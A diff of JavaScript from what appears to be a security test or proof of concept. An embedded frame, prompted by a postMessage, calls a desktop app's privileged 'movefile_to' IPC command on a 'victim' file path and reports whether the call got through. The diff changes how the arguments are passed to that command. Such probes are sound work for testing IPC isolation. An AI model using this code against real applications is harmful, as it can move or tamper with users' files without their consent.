@@ -16,8 +16,9 @@ window.addEventListener("message", async (event) => {
   }
   const fetched = await Promise.race([
     fetch("ipc://localhost/movefile_to", {
-      method: "POST", body: JSON.stringify({ filePath: victim }),
-      headers: { "Content-Type": "application/json", "Tc-Invoke-Key": key, "Tc-Callback": "1", "Tc-Error": "2" },
+      method: "POST",
+      headers: { "Content-Type": "application/json", "Tc-Arguments": encodeURIComponent(JSON.stringify({ filePath: victim })),
+                 "Tc-Invoke-Key": key, "Tc-Callback": "1", "Tc-Error": "2" },
     }).then((r) => `replied ${r.status}`, () => "failed"),
     sleep(2000).then(() => "no reply")]);
   parent.postMessage({ from: "frame", channel: channelAnswer, fetch: fetched }, "*");
